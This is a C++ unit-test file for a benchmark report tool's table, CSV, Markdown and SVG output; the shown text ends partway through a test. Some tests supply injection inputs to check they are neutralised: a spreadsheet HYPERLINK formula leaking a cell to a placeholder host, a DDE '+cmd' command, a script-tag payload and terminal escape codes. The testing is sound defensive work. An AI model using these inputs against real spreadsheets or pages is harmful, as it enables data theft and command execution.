#include <gtest/gtest.h>

#include <limits>
#include <optional>
#include <string>
#include <vector>

#include "history/history_name.hpp"
#include "history/result_lines.hpp"
#include "report/display_width.hpp"
#include "report/drawn_width.hpp"
#include "report/environment_name.hpp"
#include "report/report_text.hpp"
#include "report/summary.hpp"
#include "system/linux_facts.hpp"
#include "system/system.hpp"
#include "tests/support/utf16.hpp"

namespace corvane {
namespace {

// A result line as a run writes it: the exponent form fills the whole
// field, the fixed form leaves four blanks after it.
std::string line(const std::string& name, const std::string& field) {
  const bool exponent = field.find('E') != std::string::npos;
  const std::size_t width = exponent ? 15 : 11;
  return name + std::string(50 - name.size(), ' ') + " " + std::string(width - std::min(width, field.size()), ' ') + field +
         (exponent ? "\n" : "    \n");
}

// The summary of history files, each read as a program reads it.
std::vector<environment_row> rows_of(const std::vector<std::string>& files) {
  history_summary summary;
  for (const std::string& file : files) {
    result_line_reader reader([](void* s, const result_line& l) { static_cast<history_summary*>(s)->add(l); }, &summary);
    reader.feed(file);
    reader.finish();
  }
  return summary.rows();
}

TEST(ReportTest, GroupsAndFiguresAsByHand) {
  const std::string first = "Desk\n" + line("Desk", "600.0000") + line("Desk", "650.5000") + line("Laptop", "300.2500") +
                            "a note\n" + line("Desk", "620.0000") + line("Desk [4 copies]", "2400.000");
  const std::string second = test::utf16_file(u"Laptop\r\n") + [] {
    std::string text;
    for (const char* v : {"310.0000", "290.1250", "305.0000"}) {
      const std::string l = line("Laptop", v);
      text += test::utf16_bytes(std::u16string(l.begin(), l.end() - 1) + u"\r\n");
    }
    return text;
  }();
  const auto rows = rows_of({first, second});
  struct expected {
    const char* name;
    std::int64_t copies, runs;
    const char *best, *median, *last, *smallest, *spread, *relative;
    std::optional<double> per_copy, vs_one_copy;
  };
  // Desk: 600, 650.5, 620 → median 620, spread 50.5 ÷ 620; Laptop: 300.25,
  // 310, 290.125, 305 → median (300.25 + 305) ÷ 2, spread 19.875 ÷ 302.625.
  // The single runs first, then the rate runs, each kind on its own scale.
  const expected table[] = {
      {"Desk", 1, 3, "650.5000", "620.0000", "620.0000", "600.0000", "8.15%", "1.000", {}, {}},
      {"Laptop", 1, 4, "310.0000", "302.6250", "305.0000", "290.1250", "6.57%", "0.477", {}, {}},
      {"Desk [4 copies]", 4, 1, "2400.000", "2400.000", "2400.000", "2400.000", "0.00%", "1.000", 600, 2400 / 650.5},
  };
  ASSERT_EQ(rows.size(), std::size(table));
  for (std::size_t i = 0; i < rows.size(); ++i) {
    SCOPED_TRACE(table[i].name);
    EXPECT_EQ(rows[i].name, table[i].name);
    EXPECT_EQ(rows[i].rate, table[i].copies > 1);
    EXPECT_EQ(rows[i].copies, table[i].copies);
    EXPECT_EQ(rows[i].runs, table[i].runs);
    EXPECT_EQ(rows[i].best_field, table[i].best);
    EXPECT_EQ(rows[i].median_field, table[i].median);
    EXPECT_EQ(rows[i].last_field, table[i].last);
    EXPECT_EQ(rows[i].worst_field, table[i].smallest);
    EXPECT_EQ(spread_text(rows[i].spread), table[i].spread);
    EXPECT_EQ(relative_text(rows[i].relative), table[i].relative);
    EXPECT_EQ(rows[i].per_copy, table[i].per_copy);
    EXPECT_EQ(rows[i].vs_one_copy, table[i].vs_one_copy);
  }
}

TEST(ReportTest, FieldsKeepTheirForm) {
  struct row {
    const char* field;
    double value;
    const char* text;
  };
  const row rows[] = {
      {"600.0000", 600, "600.0000"},         {"1234567.", 1234567, "1234567."},
      {"0.3932160E+08", 39321600, "0.3932160E+08"}, {"0.1000000E+08", 1e7, "0.1000000E+08"},
      {"85992.37", 85992.365, "85992.37"},   {"0.62500000E-01", 0.0625, "0.62500000E-01"},
      // Values no program run writes, but a history may hold.
      {"-0.0", -0.0, "0.0"}, {"-0.0000000E+00", -0.0, "0.0000000E+00"}, {"-12.5", -12.5, "-12.5"},
      {"0.1000000E+309", 1e308, "0.1000000E+309"}, {"-0.1797693E+309", -1.797693e308, "-0.1797693E+309"},
      {"12345678901234.5", 12345678901234.5, "12345678901234.5"},  // 15 digits: as written
      // Beyond a double's digits, the fixed form would show the double's own.
      {"1234567890123456.", 1234567890123456.0, "0.1234568E+16"},
      {"1234567890123456789012345.0", 1234567890123456789012345.0, "0.1234568E+25"},
      {"0.0000000000000001234567890123456789", 1.234567890123456789e-16, "0.1234568E-15"},
      {"1.E+05", 1e5, "0.1E+06"},  // no digit after the point, still the exponent form
  };
  for (const row& r : rows) EXPECT_EQ(field_text(r.value, form_of(r.field)), r.text) << r.field;
  EXPECT_EQ(field_text(std::numeric_limits<double>::infinity(), form_of("0.1000000E+309")), "") << "no text for infinity";
}

TEST(ReportTest, MidpointsNeverOverflow) {
  constexpr double top = std::numeric_limits<double>::max();
  struct row {
    double low, high, midpoint;
  };
  const row rows[] = {
      {1, 2, 1.5},         {-3, -1, -2},        {-2, 4, 1},          {1e308, 1e308, 1e308},
      {top, top, top},     {-top, -top, -top},  {-top, top, 0},      {top / 2, top, top * 0.75},
      {-0.0, 0.0, 0.0},    {5e-324, 5e-324, 5e-324},
  };
  for (const row& r : rows) EXPECT_EQ(midpoint_of(r.low, r.high), r.midpoint) << r.low << " " << r.high;
}

environment_row row_named(const std::string& name, const char* best, double relative) {
  environment_row row;
  row.name = name;
  row.runs = 2;
  row.best_field = row.median_field = row.last_field = best;
  row.best = row.median = row.last = row.worst = std::stod(best);
  row.worst_field = best;
  row.spread = 0.0;
  row.relative = relative;
  return row;
}

TEST(ReportTest, CsvQuotesWhatNeedsIt) {
  const std::vector<environment_row> rows = {row_named("Desk, \"fast\" one", "600.0000", 1),
                                             row_named("Plain", "300.0000", 0.5)};
  EXPECT_EQ(csv_report(rows),
            "environment,copies,runs,best,median,last,spread,relative,per_copy,vs_one_copy\r\n"
            "\"Desk, \"\"fast\"\" one\",1,2,600.0000,600.0000,600.0000,0,1,,\r\n"
            "Plain,1,2,300.0000,300.0000,300.0000,0,0.5,,\r\n");
}

// A name that a spreadsheet would take for a formula starts with a quote
// mark in the CSV, where it is text; a value is a number even below zero.
TEST(ReportTest, CsvNamesAreNeverFormulas) {
  struct row {
    const char* name;
    const char* cell;
  };
  const row rows[] = {
      {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"-2+3", "'-2+3"},
      {"'quoted", "'quoted"},
      {"a=b-c", "a=b-c"},
      {" =1", " =1"},
  };
  for (const row& r : rows) {
    const std::string csv = csv_report({row_named(r.name, "-5.000000", 1)});
    EXPECT_EQ(csv.substr(csv.find("\r\n") + 2), std::string(r.cell) + ",1,2,-5.000000,-5.000000,-5.000000,0,1,,\r\n");
    EXPECT_EQ(shown_fields(row_named(r.name, "1.000000", 1)).front(), r.name) << "the page's table shows the name";
  }
}

TEST(ReportTest, SvgNamesStayText) {
  const std::string svg = svg_chart({row_named("<script>alert(1)</script> & \"x\"", "600.0000", 1),
                                     row_named("ctl\x1b[2J", "300.0000", 0.5)});
  EXPECT_EQ(svg.find("<script>"), std::string::npos);
  EXPECT_NE(svg.find("&lt;script&gt;alert(1)&lt;/script&gt; &amp; &quot;x&quot;"), std::string::npos);
  EXPECT_EQ(svg.find('\x1b'), std::string::npos) << "a control character is no XML";
  EXPECT_NE(svg.find(">600.0000</text>"), std::string::npos);
}

TEST(ReportTest, BarsInEighthsOfAColumn) {
  struct row {
    double relative;
    int width;
    const char* bar;
  };
  const row rows[] = {
      {1.0, 4, "\u2588\u2588\u2588\u2588"}, {0.5, 4, "\u2588\u2588"},     {0.0, 4, ""},
      {1.0 / 32, 4, "\u258F"},              {0.3, 10, "\u2588\u2588\u2588"}, {0.99, 2, "\u2588\u2588"},
      {2.0, 3, "\u2588\u2588\u2588"},        {0.53125, 4, "\u2588\u2588\u258F"}, {0.5625, 4, "\u2588\u2588\u258E"},
  };
  for (const row& r : rows) EXPECT_EQ(relative_bar(r.relative, r.width), r.bar) << r.relative << " in " << r.width;
}

TEST(ReportTest, TheTableFitsTheTerminal) {
  const std::vector<environment_row> rows = {row_named("Desk", "600.0000", 1), row_named("Old\x1b[2J", "300.0000", 0.5)};
  const std::string piped = report_table(rows, 0);
  EXPECT_EQ(piped,
            "Single runs\n"
            "environment  runs      best    median      last  spread  relative\n"
            "Desk            2  600.0000  600.0000  600.0000   0.00%     1.000\n"
            "Old\xEF\xBF\xBD[2J         2  300.0000  300.0000  300.0000   0.00%     0.500\n");
  const std::string shown = report_table(rows, 80);
  const auto lines = [](const std::string& text) {
    std::vector<std::string> out;
    for (std::size_t at = 0, end; (end = text.find('\n', at)) != std::string::npos; at = end + 1)
      out.push_back(text.substr(at, end - at));
    return out;
  }(shown);
  ASSERT_EQ(lines.size(), 4u);
  EXPECT_EQ(shown.find('\x1b'), std::string::npos);
  // 65 columns of table, two blanks, and a bar of the 80 − 65 − 3 = 12 left.
  EXPECT_EQ(lines[2], "Desk            2  600.0000  600.0000  600.0000   0.00%     1.000  " + relative_bar(1.0, 12));
  EXPECT_TRUE(lines[3].ends_with("  " + relative_bar(0.5, 12)));
}

// The name column is as wide as the longest name shown, at most 50
// columns: a name of wide characters past that is cut with an ellipsis,
// between two characters, and every row still lines up.
TEST(ReportTest, TheNameColumnIsAsWideAsTheLongestNameUpTo50) {
  const std::string wide = "\u8A08";  // two columns
  // The columns of the text of these rows, counted apart from the program:
  // ASCII one, U+8A08 two, the ellipsis one.
  auto columns_of = [](const std::string& text) {
    std::size_t columns = 0;
    for (std::size_t i = 0; i < text.size();) {
      if (text.compare(i, 3, "\u8A08") == 0) columns += 2, i += 3;
      else if (text.compare(i, 3, "\u2026") == 0) columns += 1, i += 3;
      else columns += 1, i += 1;
    }
    return columns;
  };
  std::string thirty_wide;
  for (int i = 0; i < 30; ++i) thirty_wide += wide;
  struct row {
    std::vector<std::string> names;
    std::size_t column;  // the columns before the runs' two blanks
    std::string first_shown;
  };
  const row rows[] = {
      {{"Old Xeon", "Desk"}, 11, "Old Xeon   "},                                       // "environment" is wider
      {{"A name of exactly twenty", "Desk"}, 24, "A name of exactly twenty"},
      {{std::string(50, 'x'), "Desk"}, 50, std::string(50, 'x')},
      {{thirty_wide.substr(0, 25 * 3), "Desk"}, 50, thirty_wide.substr(0, 25 * 3)},         // 50 columns: whole
      {{thirty_wide, "Desk"}, 49, thirty_wide.substr(0, 24 * 3) + "\u2026"},  // the 25th would need column 50 and 51
      {{"x" + thirty_wide, "Desk"}, 50, "x" + thirty_wide.substr(0, 24 * 3) + "\u2026"},
  };
  for (const row& r : rows) {
    SCOPED_TRACE(r.names[0]);
    std::vector<environment_row> shown_rows;
    for (std::size_t i = 0; i < r.names.size(); ++i) shown_rows.push_back(row_named(r.names[i], i ? "300.0000" : "600.0000", i ? 0.5 : 1.0));
    const std::string table = report_table(shown_rows, 105);  // room for every column
    std::vector<std::string> lines;
    for (std::size_t at = 0, end; (end = table.find('\n', at)) != std::string::npos; at = end + 1) lines.push_back(table.substr(at, end - at));
    ASSERT_EQ(lines.size(), 4u) << table;
    EXPECT_TRUE(lines[2].starts_with(r.first_shown + "     2  ")) << lines[2];
    for (std::size_t i = 1; i < lines.size(); ++i) {
      const std::string& line = lines[i];
      const std::size_t runs = line.find(i == 1 ? "  runs" : "     2  ");
      ASSERT_NE(runs, std::string::npos) << line;
      EXPECT_EQ(columns_of(line.substr(0, runs)), r.column) << line;
    }
    // 105 columns leave a bar of 105 − (column + 54) − 3 columns, where that is any.
    const int bar = 105 - static_cast<int>(r.column) - 54 - 3;
    if (bar > 0) {
      EXPECT_TRUE(lines[2].ends_with("  " + relative_bar(1.0, bar))) << lines[2];
    } else {
      EXPECT_TRUE(lines[2].ends_with("1.000")) << lines[2];
    }
  }
}

// A history of both kinds: the single runs of two machines, their rate
// runs, and a rate run of a name that has no single run.
std::vector<environment_row> two_kinds() {
  return rows_of({"Desk PC\n" + line("Desk PC", "86634.05") + line("Desk PC", "86116.61") + line("Laptop", "41230.77") +
                  line("Desk PC [15 copies]", "1290871.") + line("Laptop [4 copies]", "158612.3") +
                  line("Solo [2 copies]", "5000.000")});
}

TEST(ReportTest, TwoKindsInTheTable) {
  EXPECT_EQ(report_table(two_kinds(), 0),
            "Single runs\n"
            "environment          runs      best    median      last  spread  relative\n"
            "Desk PC                 2  86634.05  86375.33  86116.61   0.60%     1.000\n"
            "Laptop                  1  41230.77  41230.77  41230.77   0.00%     0.476\n"
            "\n"
            "Rate runs (copies at once)\n"
            "environment          runs      best    median      last  spread  relative  per copy  vs one copy\n"
            "Desk PC [15 copies]     1  1290871.  1290871.  1290871.   0.00%     1.000  86058.07       \u00D714.90\n"
            "Laptop [4 copies]       1  158612.3  158612.3  158612.3   0.00%     0.123  39653.07        \u00D73.85\n"
            "Solo [2 copies]         1  5000.000  5000.000  5000.000   0.00%     0.004  2500.000             \n");
  // On a terminal each section's bars are on its own scale: both tops are whole.
  const std::string shown = report_table(two_kinds(), 120);
  EXPECT_NE(shown.find("1.000  " + relative_bar(1.0, 120 - 73 - 3) + "\n"), std::string::npos) << shown;
  EXPECT_NE(shown.find("1.000  86058.07       \u00D714.90  " + relative_bar(1.0, 120 - 96 - 3) + "\n"), std::string::npos)
      << shown;
}

// A section wider than the terminal leaves out the last value, then the
// median, then the spread, until it fits with a column to spare; what is
// left keeps its place and its bar.
TEST(ReportTest, EachSectionFitsTheTerminal) {
  const auto lines_of = [](const std::string& text) {
    std::vector<std::string> out;
    for (std::size_t at = 0, end; (end = text.find('\n', at)) != std::string::npos; at = end + 1)
      out.push_back(text.substr(at, end - at));
    return out;
  };
  struct row {
    int columns;
    const char* rate_heading;
  };
  const row rows[] = {
      {120, "environment          runs      best    median      last  spread  relative  per copy  vs one copy"},
      {97, "environment          runs      best    median      last  spread  relative  per copy  vs one copy"},
      {96, "environment          runs      best    median  spread  relative  per copy  vs one copy"},
      {80, "environment          runs      best  spread  relative  per copy  vs one copy"},
      {76, "environment          runs      best  relative  per copy  vs one copy"},
      {40, "environment          runs      best  relative  per copy  vs one copy"},
  };
  for (const row& r : rows) {
    SCOPED_TRACE(r.columns);
    const std::vector<std::string> lines = lines_of(report_table(two_kinds(), r.columns));
    ASSERT_EQ(lines.size(), 10u);
    // The single section, 73 columns, fits from 74.
    EXPECT_EQ(lines[1], r.columns > 73 ? "environment          runs      best    median      last  spread  relative"
                                       : "environment          runs      best  relative");
    EXPECT_EQ(lines[6], r.rate_heading);
    const std::size_t shown = display_width(lines[6]);
    if (shown < static_cast<std::size_t>(r.columns)) {
      for (const std::string& line : lines) EXPECT_LT(display_width(line), static_cast<std::size_t>(r.columns)) << line;
    }
    EXPECT_TRUE(lines[7].starts_with("Desk PC [15 copies]     1  1290871.  ")) << lines[7];
    EXPECT_NE(lines[7].find("1.000  86058.07       \u00D714.90"), std::string::npos) << lines[7];
  }
  EXPECT_NE(report_table(two_kinds(), 0).find("  per copy  vs one copy\n"), std::string::npos) << "a pipe gets them all";
}

TEST(ReportTest, TwoKindsInCsvAndMarkdown) {
  EXPECT_EQ(csv_report(two_kinds()),
            "environment,copies,runs,best,median,last,spread,relative,per_copy,vs_one_copy\r\n"
            "Desk PC,1,2,86634.05,86375.33,86116.61,0.5990599,1,,\r\n"
            "Laptop,1,1,41230.77,41230.77,41230.77,0,0.4759188,,\r\n"
            "Desk PC [15 copies],15,1,1290871.,1290871.,1290871.,0,1,86058.07,14.90027\r\n"
            "Laptop [4 copies],4,1,158612.3,158612.3,158612.3,0,0.1228723,39653.07,3.84694\r\n"
            "Solo [2 copies],2,1,5000.000,5000.000,5000.000,0,0.003873354,2500,\r\n");
  EXPECT_EQ(markdown_report(two_kinds()),
            "**Single runs**\n\n"
            "| environment | runs | best | median | last | spread | relative |\n"
            "|---|---:|---:|---:|---:|---:|---:|\n"
            "| Desk PC | 2 | 86634.05 | 86375.33 | 86116.61 | 0.60% | 1.000 |\n"
            "| Laptop | 1 | 41230.77 | 41230.77 | 41230.77 | 0.00% | 0.476 |\n"
            "\n"
            "**Rate runs (copies at once)**\n\n"
            "| environment | runs | best | median | last | spread | relative | per copy | vs one copy |\n"
            "|---|---:|---:|---:|---:|---:|---:|---:|---:|\n"
            "| Desk PC \\[15 copies\\] | 1 | 1290871. | 1290871. | 1290871. | 0.00% | 1.000 | 86058.07 | \u00D714.90 |\n"
            "| Laptop \\[4 copies\\] | 1 | 158612.3 | 158612.3 | 158612.3 | 0.00% | 0.123 | 39653.07 | \u00D73.85 |\n"
            "| Solo \\[2 copies\\] | 1 | 5000.000 | 5000.000 | 5000.000 | 0.00% | 0.004 | 2500.000 |  |\n");
}

// A rate run's name as a run of copies writes it: the single run's name,
// cut at its end so that the marker fits.
std::string rate_name_of(const std::string& single, std::int32_t copies) {
  history_name name;
  name.units.assign(single.begin(), single.end());  // the bytes of a UTF-8 history, a unit each
  name.units.resize(name_width, u' ');
  const history_name rate = rate_name(name, copies);
  std::string field;
  for (const char16_t u : without_trailing_blanks(rate.units)) field += static_cast<char>(u);
  return field;
}

TEST(ReportTest, ARateRunIsSetAgainstItsOwnNamesSingleRun) {
  struct row {
    std::string single;
    std::int32_t copies;
    bool matched;
  };
  const std::string long_name = "Workstation 7, gcc 12 -O2, Ryzen 9 7950X 16-core";  // 48 characters
  const row rows[] = {
      {"Desk PC", 15, true},
      {long_name, 15, true},                  // cut to make room for the marker
      {long_name, 1024, true},
      {"Caf\xC3\xA9 " + std::string(36, 'x') + "\xC3\xA9\xC3\xA9", 8, true},  // cut before a whole character
      {std::string(20, 'x') + "          y", 15, true},  // the cut falls in blanks, which go too
  };
  for (const row& r : rows) {
    const std::string rate = rate_name_of(r.single, r.copies);
    SCOPED_TRACE(rate);
    const auto found = rows_of({line(r.single, "100.0000") + line(rate, "800.0000") + line("Other", "50.00000")});
    ASSERT_EQ(found.size(), 3u);
    ASSERT_TRUE(found[2].rate);
    EXPECT_EQ(found[2].copies, r.copies);
    EXPECT_EQ(found[2].vs_one_copy, r.matched ? std::optional<double>(8.0) : std::nullopt);
  }
  // The whole name before a cut one, and no single run of another name.
  const auto exact = rows_of({line("Desk PC and more", "100.0000") + line("Desk PC", "200.0000") +
                              line("Desk PC [4 copies]", "800.0000") + line("Solo [4 copies]", "400.0000")});
  EXPECT_EQ(exact[2].vs_one_copy, 4.0);
  EXPECT_FALSE(exact[3].vs_one_copy);
  // Markers that are no rate: no digits, another word, no blank before them.
  for (const char* name : {"Desk [copies]", "Desk [4 kopies]", "Desk[4 copies]", "Desk [4x copies]", "[4 copies]",
                           "Desk [99999999999999999999 copies]"}) {
    std::string_view single;
    EXPECT_FALSE(rate_copies(name, single)) << name;
  }
}

// The bars' widths in the chart, in order.
std::vector<double> bar_widths(const std::string& svg) {
  std::vector<double> widths;
  for (std::size_t at = 0; (at = svg.find("<rect x=", at)) != std::string::npos; ++at) {
    const std::size_t w = svg.find("width=\"", at) + 7;
    widths.push_back(std::stod(svg.substr(w, svg.find('"', w) - w)));
  }
  return widths;
}

// The page's table shows each figure as the console table writes it.
TEST(ReportTest, ShownFieldsAreTheTablesFigures) {
  const std::vector<environment_row> rows = two_kinds();
  using fields = std::vector<std::string>;
  EXPECT_EQ(shown_fields(rows[0]), (fields{"Desk PC", "1", "2", "86634.05", "86375.33", "86116.61", "0.60%", "1.000", "", ""}));
  EXPECT_EQ(shown_fields(rows[2]), (fields{"Desk PC [15 copies]", "15", "1", "1290871.", "1290871.", "1290871.", "0.00%",
                                           "1.000", "86058.07", "\u00D714.90"}));
  EXPECT_EQ(shown_fields(rows[4]).size(), csv_columns().size());
}

TEST(ReportTest, TwoKindsInTheChart) {
  const std::string svg = svg_chart(two_kinds());
  const std::size_t single = svg.find(">Single runs</text>"), rate = svg.find(">Rate runs (copies at once)</text>");
  ASSERT_NE(single, std::string::npos);
  ASSERT_NE(rate, std::string::npos);
  EXPECT_LT(single, rate);
  EXPECT_LT(svg.find(">Laptop</text>"), rate);
  EXPECT_GT(svg.find(">Solo [2 copies]</text>"), rate);
  // Each panel's best fills the bar area; the others are their share of it.
  const std::vector<double> widths = bar_widths(svg);
  ASSERT_EQ(widths.size(), 5u);
  EXPECT_EQ(widths[0], 420);
  EXPECT_NEAR(widths[1], 420 * 41230.77 / 86634.05, 0.05);
  EXPECT_EQ(widths[2], 420);
  EXPECT_NEAR(widths[3], 420 * 158612.3 / 1290871, 0.05);
  EXPECT_NE(svg.find("Desk PC: best 86634.05, median 86375.33, last 86116.61, smallest 86116.61, spread 0.60%, 2 runs"),
            std::string::npos);
  EXPECT_NE(svg.find("Laptop: best 41230.77, median 41230.77, last 41230.77, smallest 41230.77, spread 0.00%, 1 run<"),
            std::string::npos)
      << "one run, in the singular";
}

// The whisker: a path from the smallest to the best value, with its caps.
TEST(ReportTest, TheChartDrawsTheRangeOfEachRow) {
  const std::string svg =
      svg_chart(rows_of({line("Wide", "100.0000") + line("Wide", "50.00000") + line("Wide", "75.00000")}));
  // The bar area starts at 370 and is 420 wide: 50 is at 580, 100 at 790.
  EXPECT_NE(svg.find("<path d=\"M580.0 107.0H790.0M580.0 93.0V121.0M790.0 93.0V121.0\""), std::string::npos) << svg;
  EXPECT_NE(svg.find("<line x1=\"685.0\""), std::string::npos) << "the median, 75";
}

// The narrow chart: each name on lines of its own above its bar, long
// names and notes wrapped at blanks, and the bars with their values inside
// its width.
TEST(ReportTest, TheNarrowChartStandsNamesAboveTheBars) {
  const std::string long_name = "Workstation with a long name \u00e9t\u00e9 and <b>";
  std::vector<environment_row> rows =
      rows_of({line(long_name, "0.3932160E+08") + line(long_name, "0.3900000E+08") + line("Desk PC", "0.3910000E+08") +
               line("Desk PC [4 copies]", "1290871.")});
  const std::string svg = svg_chart(rows, chart_form::narrow);
  EXPECT_NE(svg.find("<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"280.0\""), std::string::npos) << svg;
  EXPECT_EQ(svg, svg_chart(rows, chart_form::narrow)) << "one drawing of the same rows";
  EXPECT_NE(svg, svg_chart(rows));
  // The name at blanks, each line within the 260 px between the margins, as XML.
  EXPECT_NE(svg.find(">Workstation with a long name \u00e9t\u00e9</text>"), std::string::npos) << svg;
  EXPECT_NE(svg.find(">and &lt;b&gt;</text>"), std::string::npos) << svg;
  // The close pair's note wrapped as well: no line past the margins, and
  // no text smaller than 11 px.
  EXPECT_NE(svg.find(">their spread.</text>"), std::string::npos) << svg;
  for (std::size_t at = 0; (at = svg.find("<text ", at)) != std::string::npos; ++at) {
    const double size = std::stod(svg.substr(svg.find("font-size=\"", at) + 11));
    const std::size_t from = svg.find('>', at) + 1;
    std::string text = svg.substr(from, svg.find("</text>", at) - from);
    for (const std::string reference : {"&lt;", "&gt;", "&amp;"})
      for (std::size_t r = 0; (r = text.find(reference, r)) != std::string::npos;) text.replace(r, reference.size(), "<");
    EXPECT_GE(size, 11) << "text a phone shows at 11 px or more";
    if (size <= 12) {
      EXPECT_LE(drawn_width(text) * size, 260) << svg.substr(from, 60);
    }
  }
  // Every bar from the axis at 10, the full one ending at 170 where its
  // value starts 6 px on; the name's lines above it.
  EXPECT_EQ(bar_widths(svg).front(), 160) << svg;
  EXPECT_NE(svg.find("<text x=\"176.0\""), std::string::npos) << svg;
  EXPECT_LT(svg.find(">Workstation with a long name \u00e9t\u00e9</text>"), svg.find("<rect x=\"10.0\""));
}

// The narrow chart's lines of 12 px text: the names, each line above its bar.
std::vector<std::string> name_lines(const std::string& svg) {
  std::vector<std::string> lines;
  const std::string start = "<text x=\"10.0\" ";
  for (std::size_t at = 0; (at = svg.find(start, at)) != std::string::npos; ++at) {
    const std::size_t from = svg.find('>', at) + 1;
    if (svg.substr(at, from - at).find("font-size=\"12\"") != std::string::npos)
      lines.push_back(svg.substr(from, svg.find("</text>", at) - from));
  }
  return lines;
}

// Names wrapped by the width they are drawn at, not by their characters:
// each line fits the 260 px between the margins at the widest advance its
// characters have in the faces named (DejaVu Sans' 'W' is 0.989 em, an
// ideograph 1 em, an emoji of Noto Color Emoji 1.25 em), and a name of
// narrow letters stays on one line.
TEST(ReportTest, TheNarrowChartWrapsNamesByTheirDrawnWidth) {
  struct row {
    std::string letter;  // the name's character, repeated
    int count;
    double advance_px;  // at 12 px
    std::size_t lines;
  };
  const row rows[] = {
      {"W", 50, 0.989 * 12, 3},
      {"\u4E2D", 16, 12, 1},
      {"\U0001F600", 12, 1.25 * 12, 1},
      {"i", 40, 0.278 * 12, 1},
      {"\u00C6", 25, 0.976 * 12, 2},  // Æ
  };
  for (const row& r : rows) {
    std::string name;
    for (int i = 0; i < r.count; ++i) name += r.letter;
    SCOPED_TRACE(name);
    const std::vector<std::string> lines = name_lines(svg_chart(rows_of({line(name, "100.0000")}), chart_form::narrow));
    ASSERT_EQ(lines.size(), r.lines);
    std::string joined;
    for (const std::string& l : lines) {
      EXPECT_LE(static_cast<double>(l.size() / r.letter.size()) * r.advance_px, 260) << l;
      joined += l;
    }
    EXPECT_EQ(joined, name);
  }
}

TEST(ReportTest, TheSpreadNotesNameCloseNeighbours) {
  struct row {
    std::vector<const char*> a, b;
    bool noted;
  };
  const row rows[] = {
      {{"100.0000", "90.00000"}, {"95.00000"}, true},     // 5 apart, A ranges over 10
      {{"100.0000", "98.00000"}, {"95.00000"}, false},    // 5 apart, ranges of 2 and 0
      {{"100.0000"}, {"99.00000", "90.00000"}, true},     // the larger range counts, B's 9
      {{"100.0000", "95.00000"}, {"95.00000"}, false},    // exactly the range apart is no less
      {{"100.0000"}, {"100.0000"}, false},                // equal, but no range at all
      {{"0.1797693E+309", "-0.1797693E+309"}, {"0.1000000E+309"}, true},  // a range beyond a double
  };
  for (const row& r : rows) {
    std::string history;
    for (const char* v : r.a) history += line("A", v);
    for (const char* v : r.b) history += line("B", v);
    const std::vector<environment_row> section = rows_of({history});
    ASSERT_EQ(section.front().name, "A");
    const std::string table = report_table(section, 0);
    EXPECT_EQ(table.ends_with("\nA and B differ by less than their spread.\n"), r.noted) << table;
    EXPECT_EQ(table.find("differ"), table.rfind("differ")) << "one note at most";
  }
  // Only neighbours: A and C are close, but B stands between them.
  const auto three = rows_of({line("A", "100.0000") + line("A", "80.00000") + line("B", "90.00000") + line("C", "85.00000")});
  const std::string table = report_table(three, 0);
  EXPECT_EQ(table.find("differ"), table.rfind("differ")) << table;
  EXPECT_TRUE(table.ends_with("C               1  85.00000  85.00000  85.00000   0.00%     0.850\n"
                              "A and B differ by less than their spread.\n"))
      << table;
  EXPECT_NE(markdown_report(three).find("|\n\nA and B differ by less than their spread.\n"), std::string::npos);
}

TEST(ReportTest, NegativeAndZeroValuesRankBelowThePositive) {
  // No positive best: no scale, so no relative at all.
  const auto negative = rows_of({line("A", "-1.0") + line("B", "-2.0")});
  ASSERT_EQ(negative.size(), 2u);
  EXPECT_EQ(negative[0].name, "A");
  EXPECT_FALSE(negative[0].relative);
  EXPECT_FALSE(negative[1].relative);
  EXPECT_EQ(report_table(negative, 0),
            "Single runs\n"
            "environment  runs  best  median  last  spread  relative\n"
            "A               1  -1.0    -1.0  -1.0   0.00%          \n"
            "B               1  -2.0    -2.0  -2.0   0.00%          \n");

  const auto mixed = rows_of({line("Minus", "-1.0") + line("Zero", "0.0") + line("Plus", "2.0") + line("Nought", "-0.0")});
  struct expected {
    const char *name, *best, *relative;
  };
  const expected table[] = {{"Plus", "2.0", "1.000"}, {"Zero", "0.0", "0.000"}, {"Nought", "0.0", "0.000"},
                            {"Minus", "-1.0", "-0.500"}};
  ASSERT_EQ(mixed.size(), std::size(table));
  for (std::size_t i = 0; i < mixed.size(); ++i) {
    EXPECT_EQ(mixed[i].name, table[i].name);
    EXPECT_EQ(mixed[i].best_field, table[i].best);
    EXPECT_EQ(relative_text(mixed[i].relative), table[i].relative);
    EXPECT_LE(*mixed[i].relative, 1.0);
  }
  EXPECT_EQ(csv_report(mixed).find("-0,"), std::string::npos) << "no -0 in CSV";
  // A group around zero: no spread against a median of 0, but no abort either.
  const auto around = rows_of({line("Z", "-1.0") + line("Z", "1.0")});
  EXPECT_EQ(around[0].median_field, "0.000000");
  EXPECT_FALSE(around[0].spread);
}

TEST(ReportTest, DerivedFiguresKeepTheirDigitsInCsv) {
  struct row {
    std::optional<double> figure;
    const char* text;
  };
  const row rows[] = {{0.0022, "0.0022"}, {0.0003, "0.0003"}, {1.0, "1"},        {1.0 / 3, "0.3333333"},
                      {-0.0, "0"},        {1e-7, "0.1000000E-06"}, {0.00012345678, "0.0001234568"}, {1.5e10, "0.1500000E+11"}, {-2.5, "-2.5"},    {14.90027, "14.90027"}, {{}, ""}};
  for (const row& r : rows) EXPECT_EQ(csv_figure(r.figure), r.text);
  // A real machine's relative against a far faster one.
  const std::string csv = csv_report(rows_of({line("Fast", "600000.0") + line("Slow", "1300.000")}));
  EXPECT_NE(csv.find("\r\nSlow,1,1,1300.000,1300.000,1300.000,0,0.002166667,,\r\n"), std::string::npos) << csv;
  // The median of an even count has seven significant digits at least.
  struct median {
    const char *low, *high, *text;
  };
  const median medians[] = {{"5.", "6.", "5.500000"},
                            {"1234567.", "1234568.", "1234568."},  // ties of a double go to even, as printf rounds
                            {"0.3932160E+08", "0.3932161E+08", "0.3932160E+08"},
                            {"300.2500", "305.0000", "302.6250"},
                            {"0.5", "0.25000000", "0.37500000"}};
  for (const median& m : medians) {
    const auto r = rows_of({line("M", m.low) + line("M", m.high)});
    EXPECT_EQ(r[0].median_field, m.text) << m.low << " " << m.high;
  }
}

TEST(ReportTest, TheTerminalsWidth) {
  struct row {
    int terminal;
    const char* columns;
    int width;
  };
  const row rows[] = {{100, nullptr, 100}, {100, "50", 100}, {0, nullptr, 80}, {0, "120", 120},  {0, "", 80},
